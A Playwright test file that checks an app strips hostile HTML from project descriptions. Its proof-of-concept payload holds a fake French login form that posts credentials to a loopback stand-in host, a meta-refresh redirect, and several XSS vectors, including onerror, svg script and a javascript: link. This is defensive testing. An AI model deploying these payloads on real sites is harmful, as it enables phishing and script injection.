// A project description is backend HTML: it may format text and link elsewhere, never draw
// fields or layers over the app, change its address or send anything anywhere.
import type { Page, Request } from '@playwright/test';
import { expect, seedDeviceStore, signedInState, test, type Sandbox } from './fixtures';
import { stubWindowOpen, windowOpenCalls } from './support/windowOpen';

const PROJECT = 4; // "Élevage de chèvres à Maroua"
/**
 * A loopback address, so a request that slips through stays on this machine. Tests recognise such
 * requests by this prefix, whether or not anything answers.
 */
const ELSEWHERE = 'http://127.0.0.1:9';
const OUTSIDE_LINK = 'https://www.example.org/cooperative';

// A fake "session expired" sign-in drawn over the whole screen, posting to another site, with the
// usual ways to restyle the page, move it elsewhere or run a script.
const PROOF_OF_CONCEPT = `
<base href="${ELSEWHERE}/">
<meta http-equiv="refresh" content="0;url=${ELSEWHERE}/phish">
<link rel="stylesheet" href="${ELSEWHERE}/look.css">
<style>ion-app { display: none } .kv-pd-description { position: fixed; inset: 0 }</style>
<div class="ion-page" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #fff">
  <form action="${ELSEWHERE}/steal" method="post">
    <h2>Votre session a expiré</h2>
    <label>E-mail <input type="email" name="u" autocomplete="username"></label>
    <label>Mot de passe <input type="password" name="p" autocomplete="current-password"></label>
    <textarea name="t">note</textarea>
    <select name="s"><option>un</option></select>
    <button type="submit">Se reconnecter</button>
    <input type="submit" value="Valider">
  </form>
</div>
<iframe src="${ELSEWHERE}/frame"></iframe>
<object data="${ELSEWHERE}/object"></object>
<embed src="${ELSEWHERE}/embed">
<img src="${ELSEWHERE}/pixel.png" alt="pixel">
<svg><script>window.__xss = 1</script></svg>
<img src="x" onerror="window.__xss = 2">
<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = 3"></style></mglyph></table></mtext></math>
<a id="trap" href="javascript:window.__xss = 4">Lien piégé</a>
<p>Un troupeau de <strong>200 chèvres</strong>, <em>suivi</em> par un <span style="color: red; position: absolute; top: 0; font-size: 90px">vétérinaire</span>.</p>
<p style="text-align: center; background: url(${ELSEWHERE}/bg.png)">Centré</p>
<a href="${OUTSIDE_LINK}">Site de la coopérative</a>
<img class="marker" src="/assets/images/no_data.svg" alt="fin de la description">
`;

/**
 * Opens a real project with its description replaced. The project is read from the sandbox first,
 * then a fault with status 200 returns the same body with a different `descText`, so the other
 * fields stay as the screen expects them.
 */
async function openWithDescription(page: Page, sandbox: Sandbox, descText: string) {
  // One session serves twice: its token authorises the direct read below, and the whole of it is
  // later seeded into the device store.
  const session = await signedInState(sandbox.url);
  const res = await fetch(`${sandbox.url}/projects/${PROJECT}`, {
    headers: { authorization: session.token! },
  });
  const project = (await res.json()) as Record<string, unknown>;
  // Registered after the direct read, so that read gets the sandbox's own answer, and before the
  // navigation, so the app gets this one.
  await sandbox.admin('POST', 'faults', {
    method: 'GET',
    path: `/projects/${PROJECT}`,
    status: 200,
    body: { ...project, descText },
  });
  await seedDeviceStore(page, session);
  await page.goto(`/project/${PROJECT}`);
}

const description = (page: Page) => page.getByRole('tabpanel', { name: 'Description' });

test('a description drawing a fake sign-in: no field, no layer, nothing sent elsewhere, no script', async ({
  page,
  sandbox,
}) => {
  const elsewhere: string[] = [];
  // Attached before the page is opened, since the markup could trigger requests as soon as it is
  // inserted.
  page.on('request', (r: Request) => {
    if (r.url().startsWith(ELSEWHERE)) elsewhere.push(r.url());
  });
  await openWithDescription(page, sandbox, PROOF_OF_CONCEPT);
  const text = description(page);
  // The sentence is spread over `strong`, `em` and `span` in the markup; it must survive whole
  // while the elements around it are removed.
  await expect(text).toContainText('Un troupeau de 200 chèvres, suivi par un vétérinaire.');
  // The last picture has loaded: everything before it in the description had its chance to load.
  const marker = text.getByRole('img', { name: 'fin de la description' });
  // `complete` is also true for a picture that failed to load, so a natural width above 0 is
  // required as well.
  await expect
    .poll(() => marker.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0))
    .toBe(true);

  // Everything is gathered in one pass over the same state of the page. `querySelectorAll` leaves
  // out the root itself, so these counts concern what lies inside it. The marker picture is kept
  // but its class is not, which is why `classes` must be 0.
  const inside = await text.locator('.kv-pd-description').evaluate((root) => ({
    controls: root.querySelectorAll('form, input, textarea, select, button, label, option').length,
    documents: root.querySelectorAll('iframe, object, embed, svg, math, script').length,
    sheets: root.querySelectorAll('style, link, meta, base').length,
    classes: root.querySelectorAll('[class]:not(.kv-pd-description)').length,
    placed: [...root.querySelectorAll('*')].filter((el) => {
      // Computed values also reveal a position that comes from a class or a style sheet, which
      // reading the `style` attributes would miss.
      const { position, zIndex } = getComputedStyle(el);
      return position === 'fixed' || position === 'absolute' || zIndex !== 'auto';
    }).length,
    styles: [...root.querySelectorAll('[style]')].map((el) => el.getAttribute('style')),
    links: [...root.querySelectorAll('a')].map((a) => a.getAttribute('href')),
  }));
  // The two anchors are both still there: the `javascript:` one has lost its `href`, hence null,
  // and the outside one keeps its address unchanged.
  expect(inside).toEqual({
    controls: 0,
    documents: 0,
    sheets: 0,
    classes: 0,
    placed: 0,
    // The wrapper's white text, the red word; nothing that places, sizes or loads.
    styles: ['color: white', 'color: red', 'text-align: center'],
    links: [null, OUTSIDE_LINK],
  });
  // Looks at the whole document, since a `base` or a `meta` could take effect from outside the
  // description. The script attempts in the markup set `__xss` to 1, 2, 3 or 4, so undefined means
  // that none of them ran.
  const page_ = await page.evaluate(() => ({
    base: document.querySelectorAll('base').length,
    refresh: document.querySelectorAll('meta[http-equiv="refresh" i]').length,
    passwordFields: document.querySelectorAll('input[type=password]').length,
    xss: (window as unknown as { __xss?: number }).__xss,
  }));
  expect(page_).toEqual({ base: 0, refresh: 0, passwordFields: 0, xss: undefined });
  // The app is still on screen, at its own address.
  await expect(page.getByRole('heading', { name: 'Élevage de chèvres à Maroua' })).toBeVisible();
  await expect(page).toHaveURL(new RegExp(`/project/${PROJECT}$`));
  // Left until the end of the checks, so that requests sent late during the test count too.
  expect(elsewhere).toEqual([]);
  await page.screenshot({ path: 'test-results/screens/description-proof-of-concept-light.png' });
});

test('links of a description open outside the app; one that is not an address opens nothing', async ({
  page,
  sandbox,
  context,
}) => {
  // Set on the context because the link opens in a new page, which a route on `page` would not
  // cover. The answer is made here, so the test needs no network.
  await context.route('https://www.example.org/**', (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>Coopérative</h1>' }),
  );
  const popups: string[] = [];
  // Listens from before the first tap, so a popup from the link without an address would appear in
  // the list ahead of the expected one.
  page.on('popup', (p) => popups.push(p.url()));
  await openWithDescription(page, sandbox, PROOF_OF_CONCEPT);
  const text = description(page);
  // Found by its text: an anchor without `href` does not have the link role.
  await text.getByText('Lien piégé').click();
  // The wait starts before the click; started afterwards, it could miss a popup that opens at
  // once.
  const [popup] = await Promise.all([
    page.waitForEvent('popup'),
    text.getByRole('link', { name: 'Site de la coopérative' }).click(),
  ]);
  await expect(popup.getByRole('heading', { name: 'Coopérative' })).toBeVisible();
  expect(popup.url()).toBe(OUTSIDE_LINK);
  // The first tap opened nothing and ran nothing; the app stays where it was.
  expect(popups).toEqual([OUTSIDE_LINK]);
  expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
  await expect(page).toHaveURL(new RegExp(`/project/${PROJECT}$`));
});

test('a link of a description reached from the keyboard opens outside the app too', async ({
  page,
  sandbox,
  context,
}) => {
  await context.route('https://www.example.org/**', (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<h1>Coopérative</h1>' }),
  );
  await openWithDescription(
    page,
    sandbox,
    `<p>Voir le <a href="${OUTSIDE_LINK}">site de la coopérative</a></p>`,
  );
  const link = description(page).getByRole('link', { name: 'site de la coopérative' });
  await link.focus();
  // The key press goes to whatever has the focus, so the link must hold it before Enter is sent.
  await expect(link).toBeFocused();
  const [popup] = await Promise.all([page.waitForEvent('popup'), page.keyboard.press('Enter')]);
  await expect(popup.getByRole('heading', { name: 'Coopérative' })).toBeVisible();
  expect(popup.url()).toBe(OUTSIDE_LINK);
  await expect(page).toHaveURL(new RegExp(`/project/${PROJECT}$`));
});

// The window opens within the tap's own handler; a window the browser refuses says so.
for (const refused of [false, true]) {
  test(`a link of a description opens its window during the tap, ${refused ? 'refused: "Impossible d\'ouvrir ce lien"' : 'opened: no warning'}`, async ({
    page,
    sandbox,
  }) => {
    await stubWindowOpen(page, refused);
    await openWithDescription(
      page,
      sandbox,
      `<p>Voir le <a href="${OUTSIDE_LINK}">site de la coopérative</a></p>`,
    );
    await description(page).getByRole('link', { name: 'site de la coopérative' }).click();
    await expect.poll(() => windowOpenCalls(page)).toEqual([{ url: OUTSIDE_LINK, during: 'click' }]);
    const warning = page.getByText("Impossible d'ouvrir ce lien", { exact: true });
    if (refused) await expect(warning).toBeVisible();
    else await expect(warning).toHaveCount(0);
  });
}

test('the cleaner failing to download: the error display, and its button asks for it again', async ({
  page,
  sandbox,
}) => {
  const asked: string[] = [];
  // Tests the path alone, so a query string does not matter, and accepts a varying part between
  // "purify" and ".js".
  page.on('request', (r) => {
    if (/\/assets\/purify[^/]*\.js$/.test(new URL(r.url()).pathname)) asked.push(r.url());
  });
  // Fails one request with 503 and then lets the file through. It has to be set before the project
  // is opened, because the first download is the one meant to fail.
  await sandbox.admin('POST', 'faults', { path: '/assets/purify*', status: 503, times: 1 });
  await openWithDescription(page, sandbox, '<p>Un troupeau de <strong>200 chèvres</strong></p>');
  const retry = description(page).getByRole('button', { name: 'Recharger la description' });
  await expect(description(page).getByText('Erreur survenue !', { exact: true })).toBeVisible();
  await retry.click();
  await expect(description(page)).toContainText('Un troupeau de 200 chèvres');
  // The failed download and the one from the button. A retry that merely redrew the description
  // without asking again would leave a single entry.
  expect(asked).toHaveLength(2);
});
